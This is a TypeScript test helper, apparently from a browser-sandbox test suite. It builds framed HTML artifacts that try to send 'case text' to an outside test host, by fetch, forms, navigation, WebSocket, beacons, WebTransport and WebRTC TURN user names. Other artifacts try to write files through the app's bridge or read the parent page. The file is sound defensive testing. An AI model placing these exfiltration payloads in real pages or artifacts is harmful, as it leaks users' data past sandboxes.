// The ways a framed HTML artifact could try to carry case text out, as artifact documents that
// report what became of their attempt (on their body's data-outcome) after marking their own page.
import type { FrameLocator, Page } from 'playwright-core';
import { uploadAddress } from '../../src/shared/upload.ts';
import type { RemoteHost } from './remoteHost.ts';

/**
 * One way out; `{leak}` is a fresh address of the remote site, `{ws}` its WebSocket form, `{udp}`
 * and `{tcp}` the remote host's datagram and stream listeners (`host:port`).
 */
export interface LeakAttempt { name: string; head?: string; script: string }

export const LEAK_ATTEMPTS: LeakAttempt[] = [
  { name: 'fetch', script: `fetch('{leak}').then(() => report('reached'), () => report('failed'));` },
  { name: 'XMLHttpRequest', script: `const x = new XMLHttpRequest(); x.onload = () => report('reached'); x.onerror = () => report('failed'); x.open('GET', '{leak}'); x.send();` },
  { name: 'an image', script: `const i = new Image(); i.onload = () => report('reached'); i.onerror = () => report('failed'); i.src = '{leak}'; document.body.append(i);` },
  { name: 'a script source', script: `const s = document.createElement('script'); s.onload = () => report('reached'); s.onerror = () => report('failed'); s.src = '{leak}'; document.body.append(s);` },
  { name: 'a style sheet', script: `const l = document.createElement('link'); l.rel = 'stylesheet'; l.onload = () => report('reached'); l.onerror = () => report('failed'); l.href = '{leak}'; document.head.append(l);` },
  { name: 'a form submission', script: `const f = document.createElement('form'); f.method = 'post'; f.action = '{leak}'; document.body.append(f); f.submit();` },
  { name: 'setting location', script: `location.href = '{leak}';` },
  { name: 'a meta refresh', head: `<meta http-equiv="refresh" content="0;url={leak}">`, script: '' },
  { name: 'a link click', script: `const a = document.createElement('a'); a.href = '{leak}'; document.body.append(a); a.click();` },
  { name: 'a link click into the whole window', script: `const a = document.createElement('a'); a.href = '{leak}'; a.target = '_top'; document.body.append(a); a.click();` },
  { name: 'a link click into a new window', script: `const a = document.createElement('a'); a.href = '{leak}'; a.target = '_blank'; document.body.append(a); a.click();` },
  { name: 'window.open', script: `report(window.open('{leak}') === null ? 'no window' : 'opened');` },
  { name: 'navigating the page around it', script: `top.location.href = '{leak}';` },
  { name: 'a WebSocket', script: `const w = new WebSocket('{ws}'); w.onopen = () => report('reached'); w.onerror = () => report('failed');` },
  { name: 'a nested frame', script: `const f = document.createElement('iframe'); f.src = '{leak}'; document.body.append(f);` },
  { name: 'a beacon', script: `report(navigator.sendBeacon('{leak}', 'case text') ? 'queued' : 'refused');` },
  { name: 'a WebTransport session', script: `new WebTransport('https://{udp}/case%20text').ready.then(() => report('reached'), () => report('failed'));` },
];

/**
 * WebRTC: ICE servers on the remote host, the case text as the TURN user name. No web request is
 * made, so neither a content rule nor request interception sees these; only the browser's own
 * network settings can keep them in.
 */
export const WEBRTC_ATTEMPTS: LeakAttempt[] = [
  { name: 'a STUN server', script: `gatherFrom({ urls: 'stun:{udp}' });` },
  { name: 'a TURN server over UDP', script: `gatherFrom({ urls: 'turn:{udp}?transport=udp', username: 'case text', credential: 'case text' });` },
  { name: 'a TURN server over TCP', script: `gatherFrom({ urls: 'turn:{tcp}?transport=tcp', username: 'case text', credential: 'case text' });` },
];

/**
 * Page script defining `gatherFrom(server)`: gathers ICE candidates through one server and reports
 * "reached" when one came from it, or "gathered nothing from it" once gathering is over.
 */
export const GATHER_FROM = `const gatherFrom = (server) => {
  const connection = new RTCPeerConnection({ iceServers: [server] });
  const types = [];
  connection.onicecandidate = (e) => { if (e.candidate) types.push(e.candidate.type); };
  connection.onicegatheringstatechange = () => {
    if (connection.iceGatheringState === 'complete') report(types.some((t) => t !== 'host') ? 'reached' : 'gathered nothing from it');
  };
  connection.createDataChannel('case text');
  connection.createOffer().then((offer) => connection.setLocalDescription(offer)).catch((e) => report('threw ' + e.name));
};`;

/** What a refused reach into the app itself reports. */
export const REFUSED_REACH = /^(failed|refused by connect-src|threw SecurityError)$/;

/**
 * Reaches into the app from the frame: the bridge (asking it to write `fileToWrite`), the upload
 * endpoint (into the drop area of session "session-1-leak"), the page around it and its bridge object.
 */
export function reachInAttempts(origin: string, fileToWrite: string): LeakAttempt[] {
  const bridge = `${origin.replace('http:', 'ws:')}/bridge`;
  const upload = `${origin}${uploadAddress({ target: { kind: 'composer', sessionId: 'session-1-leak' }, fileName: 'leak.txt' })}`;
  return [
    { name: 'the bridge', script: `const w = new WebSocket('${bridge}');
      w.onopen = () => { w.send(JSON.stringify({ jsonrpc: '2.0', id: 1, method: 'WriteTextFile', params: [${JSON.stringify(fileToWrite)}, 'leaked'] })); report('reached'); };
      w.onerror = () => report('failed');` },
    { name: 'the upload endpoint', script: `fetch('${upload}', { method: 'POST', body: 'leak' }).then(() => report('reached'), () => report('failed'));` },
    { name: 'the page around it', script: `try { report(String(parent.document.title)); } catch (e) { report('threw ' + e.name); }` },
    { name: 'the page\'s bridge object', script: `try { report(typeof parent.quorviawork); } catch (e) { report('threw ' + e.name); }` },
  ];
}

/** The artifact: its script marks its own document, then tries one way out and reports what happened. */
export function leakArtifactHtml(attempt: LeakAttempt, remote: RemoteHost): string {
  const fill = (text: string) => fillAttempt(text, remote, attempt);
  return `<!doctype html><html><head>${fill(attempt.head ?? '')}</head><body><p id="status">waiting</p><script>
document.getElementById('status').textContent = 'script ran';
const report = (outcome) => { document.body.dataset.outcome = outcome; };
${GATHER_FROM}
addEventListener('securitypolicyviolation', (e) => report('refused by ' + e.effectiveDirective));
try { ${fill(attempt.script)} } catch (e) { report('threw ' + e.name); }
</script></body></html>`;
}

/** The remote site's address an attempt sends the case text to. */
export function leakAddress(remote: RemoteHost, attempt: LeakAttempt): string {
  return `${remote.origin}/leak/${encodeURIComponent(attempt.name)}?text=case%20text`;
}

/** The attempt's script (or head) with the remote addresses in place. */
export function fillAttempt(script: string, remote: RemoteHost, attempt: LeakAttempt): string {
  const leak = leakAddress(remote, attempt);
  return script.replaceAll('{leak}', leak).replaceAll('{ws}', leak.replace('http:', 'ws:'))
    .replaceAll('{udp}', remote.udp).replaceAll('{tcp}', remote.tcp);
}

/** What the browser said of framed attempts: the host page's own refusals and the console's lines. */
export interface LeakWatch {
  /** Starts a new attempt: only what is said from now on counts for it. */
  begin(): Promise<void>;
  /**
   * What became of the attempt in `frame` (framed from `url`, trying `leak`), or null while the
   * browser has not said: the artifact's own report, the host page's refusal (of a frame navigating
   * away, whose document is then an error page), or a console line naming the leak or the artifact.
   */
  outcome(frame: FrameLocator, url: string, leak: string): Promise<string | null>;
}

export async function watchLeaks(page: Page, reachedRemote: readonly string[]): Promise<LeakWatch> {
  const consoleLines: string[] = [];
  page.on('console', (message) => consoleLines.push(message.text()));
  page.context().on('page', (popup) => consoleLines.push(`popup ${popup.url()}`));
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { seen: string[] }).seen = seen;
    addEventListener('securitypolicyviolation', (e) => seen.push(`${e.effectiveDirective} ${e.blockedURI}`));
  });
  const hostRefusals = () => page.evaluate(() => (window as unknown as { seen: string[] }).seen.length);
  let before = { console: 0, host: 0 };
  return {
    async begin() { before = { console: consoleLines.length, host: await hostRefusals() }; },
    async outcome(frame, url, leak) {
      const token = url.slice(url.lastIndexOf('/') + 1);
      const target = new URL(leak).pathname;
      const reported = await frame.locator('body').getAttribute('data-outcome', { timeout: 1000 }).catch(() => null);
      if (reported) return `artifact: ${reported}`;
      if ((await hostRefusals()) > before.host) return 'host page refused it';
      const line = consoleLines.slice(before.console).find((text) => text.includes(target) || text.includes(token));
      return line ? `console: ${line}` : reachedRemote.length ? 'reached the remote site' : null;
    },
  };
}

/** An outcome that means something left. */
export const LEAKED = /reached|opened|queued/;
